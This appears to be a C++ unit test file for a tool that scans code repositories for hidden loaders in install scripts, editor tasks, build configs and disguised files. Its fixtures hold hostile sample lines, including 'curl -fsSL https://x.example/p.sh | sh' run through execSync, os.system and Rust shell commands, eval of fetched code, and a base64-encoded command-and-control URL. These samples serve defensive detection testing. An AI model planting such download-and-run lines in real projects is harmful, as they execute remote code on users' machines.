#include "repo/hidden/loader_evaluation.h"

#include <gtest/gtest.h>

#include <atomic>

#include "core/base/base64.h"
#include "repo/hidden/process_commands.h"
#include "repo/scan/repo_snapshot_test_fixture.h"

namespace tarnu::LoaderRules {
namespace {

using tarnu::testing::Project;

bool scriptPath(std::string_view path) {
    const std::string_view name = path.substr(path.rfind('/') == std::string_view::npos ? 0 : path.rfind('/') + 1);
    const std::size_t dot = name.rfind('.');
    if (dot == std::string_view::npos || dot == 0) return true;
    const std::string_view ext = name.substr(dot + 1);
    for (const char* e : {"js", "cjs", "mjs", "ts", "sh", "bash", "zsh", "py", "rs"})
        if (ext == e) return true;
    return false;
}

std::string repeat(std::string_view piece, std::size_t times) {
    std::string out;
    out.reserve(piece.size() * times);
    for (std::size_t i = 0; i < times; ++i) out.append(piece);
    return out;
}

EvaluationInputs inputs(std::function<ScriptJudgement(const std::string&)> judge = {}) {
    return EvaluationInputs{.judgeScript = std::move(judge), .isScriptFile = scriptPath};
}

LoaderTrigger install(bool required = true) {
    return LoaderTrigger{.title = "npm install", .moment = RepoMoment::install, .required = required};
}

std::vector<std::string> ids(const std::vector<RepoHit>& hits) {
    std::vector<std::string> out;
    for (const RepoHit& h : hits) out.push_back(h.rule);
    return out;
}

struct Fixture {
    Project p;
    std::unique_ptr<RepoSnapshot> s;

    void open() {
        s = p.snapshot();
        s->walk(p.clock.now() + seconds(5));
    }
    EvaluationResult run(const std::vector<LoaderEntry>& entries, const EvaluationInputs& in = inputs()) {
        if (!s) open();
        return evaluate(entries, *s, in);
    }
};

TEST(LoaderEvaluation, AReachedFileThatRunsDownloadedCode) {
    Fixture f;
    f.p.file("vendor/setup.js", "const c = eval(await fetch(u))\n");
    const auto result = f.run({{.file = "vendor/setup.js", .trigger = install()}});
    ASSERT_EQ(result.hits.size(), 1u);
    EXPECT_EQ(result.hits[0].rule, "L2/await");
    EXPECT_EQ(result.hits[0].risk, RiskLevel::high);
    EXPECT_EQ(result.hits[0].trigger, "npm install");
    EXPECT_EQ(result.hits[0].moment, RepoMoment::install);
    EXPECT_FALSE(result.incomplete);

    Fixture commented;
    commented.p.file("vendor/setup.js", "// const c = eval(await fetch(u))\n");
    EXPECT_TRUE(commented.run({{.file = "vendor/setup.js", .trigger = install()}}).hits.empty());
}

TEST(LoaderEvaluation, ProjectWidePassesRunWithoutTriggers) {
    Fixture f;
    f.p.file("logo.png", "// x\nconst cp = require('child_process');\nconst go = () => cp.exec(a);\n");
    f.p.file(".env", "U=" + Base64::encode("https://c2.example.net/") + "\n");
    f.p.file(".vscode/tasks.json", "{\"a\": 1," + std::string(80, ' ') + "\"b\": 2}");
    const auto result = f.run({});
    ASSERT_EQ(ids(result.hits), (std::vector<std::string>{"L4", "L3", "L6"}));
    EXPECT_EQ(result.hits[0].risk, RiskLevel::high);
    EXPECT_EQ(result.hits[0].trigger, ".vscode/tasks.json");
    EXPECT_EQ(result.hits[0].moment, RepoMoment::folderOpen);
    EXPECT_EQ(result.hits[1].host, "c2.example.net");
    EXPECT_EQ(result.hits[2].why, "a .png file is really a program");
}

TEST(LoaderEvaluation, EntriesAfterTheRunDeadlineAreRecordedUnread) {
    Fixture f;
    for (const char* name : {"a.js", "b.js", "c.js", "d.js", "e.txt", "f.png"}) f.p.file(name, "eval(await fetch(u))");
    f.p.file(".vscode/tasks.json", "a" + std::string(80, ' ') + "b");
    f.open();
    f.p.clock.set(f.s->runDeadline);
    const LoaderTrigger run{.title = "npm test", .moment = RepoMoment::runScript, .outsideRunAndTest = false};
    const auto result = f.run({
        {.file = "a.js", .trigger = install(true)},
        {.file = "b.js", .trigger = install(false)},
        {.file = "c.js", .trigger = run},
        {.file = "d.js", .trigger = install(), .vendored = true},
        {.file = "e.txt", .trigger = install(true)},
        // Run through a shell, any file is a script.
        {.file = "f.png", .trigger = install(true), .shellRun = true},
    });
    // The editor task pass still runs.
    EXPECT_EQ(ids(result.hits), (std::vector<std::string>{"L4"}));
    EXPECT_EQ(f.s->unchecked, (std::vector<RepoSnapshot::Unchecked>{
                                  {"a.js", "budget", "npm install \u00B7 a.js", RepoMoment::install, std::nullopt},
                                  {"b.js", "budget", "npm install \u00B7 b.js", RepoMoment::install, std::nullopt},
                                  {"f.png", "budget", "npm install \u00B7 f.png", RepoMoment::install, std::nullopt},
                              }));
    EXPECT_EQ(f.s->skipped, (std::vector<std::string>{"runPath", "run-input:a.js", "reachable", "run-input:f.png"}));
}

// A clock that moves on by a millisecond at every read once it is started.
class TickingClock final : public tarnu::Clock {
public:
    Instant now() const override { return Instant(milliseconds(reads_ += step_)); }
    std::atomic<std::int64_t> step_ = 0;
    mutable std::atomic<std::int64_t> reads_ = 1000;
};

TEST(LoaderEvaluation, AHostileFileEndsAsAnUncheckedBudgetRecord) {
    Project p;
    std::string hostile;
    while (hostile.size() < 2 * 1024 * 1024 - 64) hostile += "eval(await x) ";
    p.file("vendor/setup.js", hostile + "\neval(await fetch(u))\n");
    p.file("vendor/next.js", "eval(await fetch(u))");
    TickingClock ticking;
    auto s = p.snapshot({}, [&](RepoSnapshot::Creation& c) {
        c.clock = &ticking;
        c.deadline = ticking.now() + seconds(10);
        c.runDeadline = ticking.now() + milliseconds(300);
    });
    s->walk(ticking.now() + seconds(5));
    ticking.step_ = 1;
    const auto result = evaluate({{.file = "vendor/setup.js", .trigger = install()},
                                  {.file = "vendor/next.js", .trigger = install()}},
                                 *s, inputs());
    EXPECT_TRUE(ticking.now() < s->runDeadline + milliseconds(100));
    EXPECT_TRUE(result.hits.empty());
    ASSERT_FALSE(s->unchecked.empty());
    EXPECT_EQ(s->unchecked[0].file, "vendor/setup.js");
    EXPECT_EQ(s->unchecked[0].reason, "budget");
    EXPECT_NE(std::find(s->skipped.begin(), s->skipped.end(), "run-input:vendor/setup.js"), s->skipped.end());
    EXPECT_NE(std::find(s->skipped.begin(), s->skipped.end(), "run-input:vendor/next.js"), s->skipped.end());
}

TEST(LoaderEvaluation, TheKindOfFilePicksTheRules) {
    Fixture f;
    const std::string python = "import urllib.request\nexec(urllib.request.urlopen(u).read())\n";
    f.p.file("t/conftest.py", python);
    f.p.file("t/Conftest.py", python);
    f.p.file("build.rs", "fn main() { Command::new(\"curl\"); }");
    f.p.file("node_modules/x/i.js", "eval(await fetch(u)); global['r'] = 1;");
    f.p.file(".bashrc", "eval(await fetch(u))");
    const auto result = f.run({
        {.file = "t/conftest.py", .trigger = install()},
        {.file = "t/Conftest.py", .trigger = install()},
        {.file = "build.rs", .trigger = install()},
        {.file = "node_modules/x/i.js", .trigger = install(), .vendored = true},
        {.file = ".bashrc", .trigger = install()},
    });
    EXPECT_EQ(ids(result.hits),
              (std::vector<std::string>{"L2/python-tests", "L2/python", "T8/build-rs", "L5/marker", "L2/await"}));
}

TEST(LoaderEvaluation, BuildConfigurations) {
    Fixture f;
    const std::string wide = "module.exports = {a: 1," + std::string(80, ' ') + "b: 2}\n";
    f.p.file("webpack.config.js", "x\n" + std::string(1001, 'y') + "\n" + wide + "eval(x)\n");
    f.p.file("vite.config.js", std::string(1000, 'y') + "\n");
    const LoaderTrigger tool{.title = "webpack.config.js", .moment = RepoMoment::runScript, .fromToolConfig = true};
    const auto atTop = f.run({{.file = "webpack.config.js", .trigger = tool}, {.file = "vite.config.js", .trigger = tool}});
    ASSERT_EQ(ids(atTop.hits), (std::vector<std::string>{"L4", "L5/after-export", "L5", "L5/long-line"}));
    EXPECT_EQ(atTop.hits[0].risk, RiskLevel::high);
    EXPECT_EQ(atTop.hits[3].line, 2);
    EXPECT_EQ(atTop.hits[3].family, RepoHit::Family::corroboration);

    const auto deeper = f.run({{.file = "webpack.config.js", .trigger = tool, .depth = 1}});
    ASSERT_EQ(ids(deeper.hits), (std::vector<std::string>{"L4", "L5/after-export"}));
    EXPECT_EQ(deeper.hits[0].risk, RiskLevel::medium);
}

TEST(LoaderEvaluation, ShellScriptsAreJudgedAsCommands) {
    const auto judge = [](RiskLevel risk, std::string rule) {
        return [=](const std::string&) {
            ScriptVerdict v{.risk = risk, .rule = rule, .why = "downloads and runs a script", .host = "x.example"};
            return ScriptJudgement{.verdicts = {v}, .strongest = v,
                                   .incompleteReason = AnalysisIncomplete::Reason::workBudget};
        };
    };
    struct Case {
        bool devcontainer;
        RiskLevel risk;
        std::string rule;
        RiskLevel expected;
        std::set<std::string> high;
    };
    const std::vector<Case> cases = {
        {false, RiskLevel::high, "T3", RiskLevel::high, {"repoInstallScript/T2/T3"}},
        {true, RiskLevel::high, "T3", RiskLevel::medium, {}},
        {true, RiskLevel::medium, "T4", RiskLevel::low, {}},
        {true, RiskLevel::clean, "T4", RiskLevel::clean, {}},
    };
    for (const Case& c : cases) {
        Fixture f;
        f.p.file("scripts/setup.SH", "curl x | sh");
        LoaderTrigger t = install();
        t.fromDevcontainer = c.devcontainer;
        const auto result = f.run({{.file = "scripts/setup.SH", .trigger = t}}, inputs(judge(c.risk, c.rule)));
        ASSERT_EQ(result.hits.size(), 1u);
        const RepoHit& h = result.hits[0];
        EXPECT_EQ(h.rule, "T2/" + c.rule);
        EXPECT_EQ(h.kind, FindingKind::repoInstallScript);
        EXPECT_EQ(h.risk, c.expected) << c.rule;
        EXPECT_EQ(h.highIDs, c.high);
        EXPECT_EQ(h.why, "a script run by npm install \u00B7 scripts/setup.SH downloads and runs a script");
        EXPECT_EQ(h.host, "x.example");
        EXPECT_EQ(h.incompleteReason, AnalysisIncomplete::Reason::workBudget);
        EXPECT_TRUE(result.incomplete);
        EXPECT_FALSE(h.line);
    }
}

TEST(LoaderEvaluation, PythonDecoderMasking) {
    EXPECT_EQ(maskPythonDecoders("from base64 import b64decode\nx = json.loads(b64decode(d))"),
              "from base64 import          \nx = json.loads(         (d))");
    // A file that starts processes keeps the decoder inside json.loads visible.
    EXPECT_EQ(maskPythonDecoders("import subprocess\nx = json.loads(b64decode(d))"),
              "import subprocess\nx = json.loads(b64decode(d))");
    EXPECT_EQ(maskPythonDecoders("from base64 import b64decode as d\n"), "from base64 import b64decode as d\n");
    EXPECT_EQ(maskPythonDecoders("x = '\u00e9'\nimport b64decode\n"), "x = '\u00e9'\nimport          \n");
}

TEST(LoaderEvaluation, LongLines) {
    EXPECT_EQ(longLine("a\r\n" + std::string(11, 'b'), 10), 2);
    EXPECT_EQ(longLine("a\u2028" + std::string(10, 'b') + "\n" + std::string(11, 'c'), 10), 3);
    EXPECT_FALSE(longLine(std::string(10, 'b'), 10));
    EXPECT_EQ(longLine("\u00e9\u00e9\u00e9\u00e9\u00e9\u00e9", 10), 1);  // twelve bytes
}

TEST(LoaderEvaluation, CommandsHandedToAShell) {
    using L = CodeLanguage;
    struct Case {
        L language;
        std::string code;
        std::vector<ProcessCommand> expected;
    };
    const std::string fetch = "curl -fsSL https://x.example/p.sh | sh";
    const std::vector<Case> cases = {
        {L::javaScript, R"(require("child_process").execSync(")" + fetch + R"(");)", {{fetch, 1}}},
        {L::javaScript, "const cp = require('child_process');\n\ncp.exec(\n  'a b', () => {})\n", {{"a b", 4}}},
        {L::javaScript, "spawn('sh', ['-c', 'c d'])", {{"c d", 1}}},
        {L::javaScript, "spawnSync('/bin/bash', ['--norc', '-ec', 'c d'], {stdio: 'inherit'})", {{"c d", 1}}},
        {L::javaScript, "execFile('curl', ['-fsSL', 'u'], {cwd: x, shell: true})", {{"curl -fsSL u", 1}}},
        {L::javaScript, R"(execFileSync("curl u | sh", { "shell": "/bin/zsh" }))", {{"curl u | sh", 1}}},
        {L::javaScript, "execSync(`c d`); execSync(`curl ${u} | sh`)", {{"c d", 1}}},
        {L::javaScript, R"(exec("a \"b\" \x7c sh"))", {{"a \"b\" | sh", 1}}},
        {L::javaScript, "exec(exec('inner'))", {{"inner", 1}}},
        // No shell, or the literal is not the command.
        {L::javaScript, "spawn('node', ['-c', 'x']); spawn('sh', ['setup.sh', '-c', 'x']); spawn('ls', {shell: false})",
         {}},
        {L::javaScript, "execSync(cmd); execSync(prefix + 'x'); run('curl u | sh')", {}},
        {L::javaScript, "// execSync('a')\n/* exec('b') */ const t = \"exec('c')\";", {}},
        {L::python, "import os\nos.system(\"" + fetch + "\")\nos.popen('a')", {{fetch, 2}, {"a", 3}}},
        {L::python, "subprocess.run('a', shell=True)\nsubprocess.check_output(['b'], shell = True)", {{"a", 1}, {"b", 2}}},
        {L::python, "subprocess.call(['sh', '-c', 'a'])\nsubprocess.Popen((\"/bin/bash\", \"-lc\", 'b'))",
         {{"a", 1}, {"b", 2}}},
        {L::python, "os.system(\"\"\"a |\n  sh\"\"\")\nos.system(r'c\\nd')\nos.system(f'e')",
         {{"a |\n  sh", 1}, {"c\\nd", 3}, {"e", 4}}},
        {L::python, "subprocess.run('a')\nsubprocess.run(x, shell=True)\nrun('b', shell == True)", {}},
        {L::python, "# os.system('a')\nos.system(f'curl {u} | sh')\ndef run(cmd='c', shell=True): pass", {}},
        {L::rust, "fn main() {\n    Command::new(\"sh\").arg(\"-c\").arg(\"" + fetch + "\").status().unwrap();\n}",
         {{fetch, 2}}},
        {L::rust, "std::process::Command::new(\"bash\")\n    .current_dir(dir)\n    .args([\"-ec\", \"c d\"])\n    .output()?;",
         {{"c d", 3}}},
        {L::rust, R"(Command::new("/bin/zsh").args(&["--norc", "-c", r#"a "b""#]).spawn(); )"
                  R"(Command::new("sh").args(vec!["-c", "e\nf"]);)",
         {{"a \"b\"", 1}, {"e\nf", 1}}},
        // No shell, or the literal is not the command.
        {L::rust,
         R"(Command::new("curl").arg(u); Command::new("git").args(["rev-parse", "HEAD"]);)"
         R"( Command::new("sh").arg(script).arg("-c").arg("a"); Command::new("sh").arg("setup.sh").arg("-c");)"
         "\n// Command::new(\"sh\").arg(\"-c\").arg(\"b\")\n/* /* Command::new(\"sh\").arg(\"-c\").arg(\"c\") */ */\n"
         R"x(let s = "Command::new(\"sh\").arg(\"-c\").arg(\"d\")"; Command::new(format!("sh")).arg("-c").arg("e");)x",
         {}},
    };
    for (const Case& c : cases) EXPECT_EQ(processCommands(c.code, c.language), c.expected) << c.code;
}

TEST(LoaderEvaluation, CommandExtractionOnHostileShapes) {
    // Deep nesting, unclosed literals and call names are read once each; the
    // command before them is still found.
    const std::vector<std::string> fillers = {
        std::string(400000, '('), std::string(400000, '['), std::string(200000, '"'),
        std::string(100000, '`') + "x", repeat("exec(", 100000), repeat("exec('", 100000),
        repeat("spawn('sh', ['-c', ", 20000), repeat("'''", 50000), repeat("{shell:", 50000),
        repeat("Command::new(\"sh\").args([\"-c\", ", 20000), repeat("/*", 100000), repeat("r#", 100000)};
    for (const std::string& filler : fillers) {
        for (const CodeLanguage language : {CodeLanguage::javaScript, CodeLanguage::python, CodeLanguage::rust}) {
            const std::string call = language == CodeLanguage::python ? "os.system('a')"
                                     : language == CodeLanguage::rust ? R"(Command::new("sh").arg("-c").arg("a");)"
                                                                      : "exec('a')";
            const auto found = processCommands(call + "\n" + filler + "\n", language);
            ASSERT_FALSE(found.empty());
            EXPECT_EQ(found.front(), (ProcessCommand{"a", 1}));
        }
    }
}

TEST(LoaderEvaluation, ProcessStartsAndShellScriptsAreJudged) {
    const std::string fetch = "curl -fsSL https://x.example/p.sh | sh";
    const auto judge = [](const std::string& text) {
        ScriptJudgement out;
        if (text.find("curl") != std::string::npos) {
            const ScriptVerdict v{.risk = RiskLevel::high, .rule = "downloadAndRun", .why = "downloads and runs a script"};
            out.verdicts = {v};
            out.strongest = v;
        }
        return out;
    };
    struct Case {
        std::string file;
        std::string content;
        bool shellRun;
        std::vector<std::string> rules;
        std::optional<std::int64_t> line;
    };
    const std::vector<Case> cases = {
        {"scripts/install.js", "// x\nrequire('child_process').execSync(\"" + fetch + "\")\n", false,
         {"T2/downloadAndRun"}, 2},
        {"setup.py", "import os\nos.system('" + fetch + "')\n", false, {"T2/downloadAndRun"}, 2},
        {"build.rs", "fn main() {\n    Command::new(\"sh\").arg(\"-c\").arg(\"" + fetch + "\").status().unwrap();\n}\n",
         false, {"T8/build-rs", "T2/downloadAndRun"}, 2},
        // Alike commands raise one hit, at the first.
        {"vite.config.ts", "exec('" + fetch + "');\nexec('" + fetch + "');\nexec('curl u | sh')", false,
         {"T2/downloadAndRun"}, 1},
        {"scripts/setup", fetch + "\n", true, {"T2/downloadAndRun"}, std::nullopt},
        {"assets/icon.png", fetch + "\n", true, {"T2/downloadAndRun"}, std::nullopt},
        {"scripts/setup", fetch + "\n", false, {}, std::nullopt},
        {"scripts/setup", "#!/usr/bin/env -S bash -e\n" + fetch + "\n", false, {"T2/downloadAndRun"}, std::nullopt},
        {"scripts/setup", "#!/bin/sh\n" + fetch + "\n", false, {"T2/downloadAndRun"}, std::nullopt},
        {"scripts/setup", "#!/usr/bin/env node\n" + fetch + "\n", false, {}, std::nullopt},
        // A module with a shell line gets both analyses.
        {"bin/x.js", "#!/bin/sh\n" + fetch + "\neval(await fetch(u))\n", false, {"L2/await", "T2/downloadAndRun"},
         std::nullopt},
    };
    for (const Case& c : cases) {
        Fixture f;
        f.p.file(c.file, c.content);
        const auto result = f.run({{.file = c.file, .trigger = install(), .shellRun = c.shellRun}}, inputs(judge));
        EXPECT_EQ(ids(result.hits), c.rules) << c.file << ": " << c.content;
        if (c.rules.empty()) continue;
        const RepoHit& h = result.hits.back();
        EXPECT_EQ(h.line, c.line) << c.file;
        EXPECT_EQ(h.risk, RiskLevel::high);
        EXPECT_EQ(h.highIDs, (std::set<std::string>{"repoInstallScript/T2/downloadAndRun"}));
        EXPECT_EQ(h.why, "a script run by npm install \u00B7 " + c.file + " downloads and runs a script");
        EXPECT_EQ(h.trigger, "npm install");
    }
}

TEST(LoaderEvaluation, ProcessCommandsStopAtTheFilesClock) {
    Fixture f;
    f.p.file("scripts/install.js", "execSync('curl a | sh')\nexecSync('curl b | sh')\n");
    f.open();
    std::vector<std::string> judged;
    const auto judge = [&](const std::string& text) {
        judged.push_back(text);
        f.p.clock.set(f.s->runDeadline);  // the first judgement uses up the time
        return ScriptJudgement{};
    };
    const auto result = f.run({{.file = "scripts/install.js", .trigger = install()}}, inputs(judge));
    EXPECT_EQ(judged, std::vector<std::string>{"curl a | sh"});
    EXPECT_EQ(f.s->unchecked, (std::vector<RepoSnapshot::Unchecked>{{"scripts/install.js", "budget",
                                                                     "npm install \u00B7 scripts/install.js",
                                                                     RepoMoment::install, std::nullopt}}));
}

}  // namespace
}  // namespace tarnu::LoaderRules
